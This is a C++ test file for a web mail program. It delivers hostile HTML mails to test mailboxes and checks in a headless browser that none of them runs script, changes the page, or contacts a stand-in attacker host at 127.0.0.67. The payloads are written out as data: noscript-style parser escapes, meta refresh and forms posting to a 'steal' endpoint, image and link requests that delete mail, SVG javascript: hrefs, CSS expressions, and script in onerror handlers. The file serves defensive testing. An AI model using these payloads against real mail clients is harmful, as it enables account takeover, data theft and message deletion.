// Hostile HTML mails viewed in a real browser (headless Chromium through
// tests/webmail/browser/hostile.js) behind Apache, each in its own mailbox
// behind Basic authentication, so that the browser sends the user's
// credentials with any request the mail could make to the web mail. A mail
// may change nothing of its page: title, forms and location stay those of a
// harmless mail's page, no dialog opens, no script runs, the browser asks
// nothing of another origin nor of this site, and the visitor's servers on
// 127.0.0.67 see no connection.
#include <arpa/inet.h>
#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <netinet/in.h>
#include <poll.h>
#include <sys/socket.h>
#include <unistd.h>

#include <cstdint>
#include <filesystem>
#include <string>
#include <utility>
#include <vector>

#include "servers/WebMailSite.h"
#include "support/LoopbackListener.h"

namespace vandra::test {
namespace {

using ::testing::HasSubstr;

// A port of 127.0.0.67, the visitor's own mail server: nothing may call it.
class VisitorPort {
public:
    explicit VisitorPort(std::uint16_t port)
        : listener_(listenOnLoopback(8, "127.0.0.67", port)), port_(port) {}
    ~VisitorPort() {
        if (listener_.socket >= 0) ::close(listener_.socket);
    }
    VisitorPort(const VisitorPort&) = delete;
    VisitorPort& operator=(const VisitorPort&) = delete;

    bool listening() const { return listener_.socket >= 0; }
    const std::string& error() const { return listener_.error; }
    std::uint16_t port() const { return port_; }
    // A connection made to it waits in its queue.
    bool called() const {
        pollfd wait{listener_.socket, POLLIN, 0};
        return ::poll(&wait, 1, 0) > 0;
    }

private:
    LoopbackListener listener_;
    std::uint16_t port_;
};

struct HostileMail {
    HostileMail(std::string name, std::string html, bool imageNote = false, std::string click = "")
        : name(std::move(name)),
          html(std::move(html)),
          imageNote(imageNote),
          click(std::move(click)) {}

    std::string name;
    std::string html;
    bool imageNote;     // the page must say images were left out
    std::string click;  // texts of links to click, '|' between them
};

// The payloads, with `site` as this site's origin and `cgi` as its web mail;
// 127.0.0.67 stands for the attacker's host (127.0.0.66 is the request
// tests' visitor: each listens on the mail ports of its own address).
std::vector<HostileMail> hostileMails(const std::string& site) {
    const std::string cgi = "/cgi-bin/vandra?-cgi:-config&-imap&-auth";
    const std::string purge = cgi + "&-rm&-msg:1&-html&-br";
    const std::string host = site.substr(site.find("//") + 2);
    return {
        {"control", "<p>Plain <b>text</b> and a <a href=\"http://127.0.0.67:9/\">link</a>.</p>"},
        {"noscript-refresh",
         "<noscript><style></noscript><meta http-equiv=\"refresh\" "
         "content=\"0;url=http://127.0.0.67:9/\"><b>x</b>"},
        {"noscript-refresh-cgi",
         "<noscript><style></noscript><meta http-equiv=\"refresh\" content=\"0;url=" + purge +
             "\">"},
        {"noscript-form",
         "<noscript><style></noscript><form action=\"http://127.0.0.67:9/steal\" method=post>"
         "<p>"},
        {"iframe-srcdoc", "<iframe srcdoc=\"<img src='" + purge +
                              "'><script>parent.vandraPwned=1</script>\"></iframe><iframe src=\"" +
                              purge + "\"></iframe>"},
        {"svg-animate",
         "<svg width=200 height=40><a><animate attributeName=\"href\" "
         "values=\"0;javascript:window.vandraPwned=1\"/><text x=5 y=20>svg-link</text></a>"
         "<image href=\"" +
             purge + "\" width=10 height=10/></svg>",
         false, "svg-link"},
        {"plaintext", "<p>before<plaintext><b>rest</b>"},
        {"img-path", "<img src=\"" + purge + "\">", true},
        {"img-relative", "<img src=\"?-cgi:-config&-imap&-auth&-rm&-msg:1\"><img src=\"vandra\">",
         true},
        {"img-protocol-relative", "<img src=\"//" + host + purge + "\">", true},
        {"img-this-host",
         "<img src=\"" + site + purge + "\"><img src=\" &#x20;HT&#x09;tp&colon;//" + host +
             "/cgi-bin&#47;vandra?-cgi:-config&-imap&-auth&-rm&-msg:1\n\">"
             "<img src=\"http://" +
             host + "./cgi-bin/vandra\">",
         true},
        // A mail that names the visitor's servers to the web mail: the
        // browser would send the user's Basic credentials along.
        {"img-visitor-host",
         "<img src=\"/cgi-bin/vandra?-cgi:-host:127.0.0.67&-auth&-br&-html\">"
         "<img src=\"/cgi-bin/vandra?-cgi:-host:127.0.0.67&-imap&-auth&-br&-html\">"
         "<img src=\"" +
             cgi + "&-host:127.0.0.67&-br&-html\">",
         true},
        {"img-remote", "<img src=\"http://127.0.0.67:9/track.png\" alt=\"tracker\">", true},
        {"noscript-form-cgi",
         "<noscript><style></noscript><form action=\"" + cgi + "&-post\" method=post><p>"},
        {"noscript-textarea", "<noscript><style></noscript><textarea name=vandra_data>"},
        {"isindex", "<isindex action=\"http://127.0.0.67:9/\" prompt=\"Search\">"},
        {"links-to-cgi",
         "<a href=\"" + purge +
             "\">cgi-link</a> <a href=\"?-cgi:-config&-imap&-auth&-rm"
             "&-msg:1\">query-link</a> <a href=\"//" +
             host + purge + "\">host-link</a>",
         false, "cgi-link|query-link|host-link"},
        {"same-origin-form",
         "<form method=post action=\"" + cgi +
             "&-post\"><input type=hidden name=vandra_to value=\"mallory@example.test\">"
             "<input type=submit value=\"Send now\"></form>"
             "<input form=x name=vandra_pass><button formaction=\"" +
             cgi + "\">b</button>"},
        {"link-style", "<link rel=stylesheet href=\"" + purge + "\"><link rel=prefetch href=\"" +
                           purge + "\"><style>@import url(" + purge +
                           "); p{background:url(http://127.0.0.67:9/b)}"
                           "</style>"},
        {"srcset", "<img srcset=\"" + purge + " 1x\"><picture><source srcset=\"" + purge +
                       "\"><img alt=p></picture>"},
        {"background", "<body background=\"" + purge + "\"><table background=\"" + purge +
                           "\"><tr><td background=\"" + purge + "\">cell</td></tr></table>"},
        {"style-attribute",
         "<div style=\"background:url(" + purge +
             ")\">u</div><p style=\"width:expression(window.vandraPwned=1)\">e</p>"
             "<p style=\"background-image:\\75rl(" +
             purge +
             ")\">esc</p>"
             "<p style=\"position:fixed;top:0;left:0;width:100%;height:100%\">cover</p>"},
        {"data-urls",
         "<img src=\"data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg'><image "
         "href='" +
             site + purge + "'/></svg>\"><object data=\"" + purge +
             "\"></object>"
             "<embed src=\"" +
             purge + "\"><video poster=\"" + purge + "\"></video><audio src=\"" + purge +
             "\"></audio><input type=image src=\"" + purge + "\">",
         true},
        {"handlers", "<img src=x onerror=\"window.vandraPwned=1\"><body onload=\"alert(1)\">",
         true},
    };
}

TEST(WebMailHostileMailTest, NoMailChangesItsPageOrMakesTheBrowserCallOut) {
    NEED_BROWSER_TOOLS();
    NEED_SITE(site);
    const std::filesystem::path output = "webmail-screenshots";
    std::filesystem::create_directories(output);
    const std::vector<HostileMail> mails = hostileMails(site->base());
    std::vector<std::pair<std::string, std::string>> config = {
        {"base", site->base()},
        {"chromium", "/usr/bin/chromium"},
        {"output", std::filesystem::absolute(output).string()},
        {"list", site->base() + "/cgi-bin/vandra?-cgi:-config&-imap&-auth&-html&-br"},
        {"count", std::to_string(mails.size())}};
    for (std::size_t i = 0; i < mails.size(); ++i) {
        const HostileMail& mail = mails[i];
        const MailUser user = site->dovecot->addUser();
        const std::string message =
            "From: \"Mallory\" <mallory@example.test>\r\nTo: " + user.address +
            "\r\nSubject: hostile " + mail.name +
            "\r\nMIME-Version: 1.0\r\n"
            "Content-Type: text/html; charset=utf-8\r\n\r\n"
            "<p>Case " +
            mail.name + "</p>\r\n" + mail.html + "\r\n";
        std::string error;
        ASSERT_FALSE(site->dovecot->deliver(user.name, message, error).empty()) << error;
        const std::string n = std::to_string(i);
        config.insert(config.end(), {{"name" + n, mail.name},
                                     {"user" + n, user.name},
                                     {"password" + n, user.password},
                                     {"note" + n, mail.imageNote ? "1" : "0"},
                                     {"click" + n, mail.click}});
    }
    // The visitor's servers at the standard ports and at the site file's.
    const VisitorPort visitors[] = {VisitorPort(110), VisitorPort(143),
                                    VisitorPort(site->dovecot->imapPort())};
    for (const VisitorPort& visitor : visitors) {
        ASSERT_TRUE(visitor.listening()) << "127.0.0.67:" << visitor.port() << ": " << visitor.error();
    }
    const BrowserRun run = browser("hostile.js", "table", config);
    ASSERT_EQ(run.code, 0) << run.found << site->errorLog();
    for (const HostileMail& mail : mails) {
        EXPECT_THAT(run.found, HasSubstr("\"" + mail.name + "\":[]")) << run.found;
    }
    for (const VisitorPort& visitor : visitors) {
        EXPECT_FALSE(visitor.called()) << "the web mail called 127.0.0.67:" << visitor.port();
    }
    // The page itself asked for nothing beyond its own view and the site's stylesheet.
    EXPECT_THAT(run.found, HasSubstr("\"requests\":[\"" + site->base() + "/vandra.css\"]"));
}

}  // namespace
}  // namespace vandra::test
